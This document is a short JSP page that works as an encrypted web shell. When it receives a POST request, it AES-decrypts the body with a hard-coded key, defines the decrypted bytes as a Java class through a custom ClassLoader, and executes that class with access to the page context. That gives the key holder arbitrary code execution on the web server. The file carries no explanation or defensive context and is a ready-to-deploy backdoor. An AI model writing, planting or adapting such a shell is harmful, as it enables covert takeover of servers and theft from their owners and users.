<%@page import="java.util.*,javax.crypto.*,javax.crypto.spec.*"%>
<%!
class Ld extends ClassLoader {
    Ld(ClassLoader parent) { super(parent); }
    public Class make(byte[] b) { return super.defineClass(b, 0, b.length); }
}
%>
<%
if (request.getMethod().equals("POST")) {
    String k = "a1b2c3d4e5f60718";
    session.putValue("k", k);
    Cipher c = Cipher.getInstance("AES");
    c.init(2, new SecretKeySpec(k.getBytes(), "AES"));
    byte[] body = java.util.Base64.getDecoder().decode(request.getReader().readLine());
    new Ld(this.getClass().getClassLoader()).make(c.doFinal(body)).newInstance().equals(pageContext);
}
%>
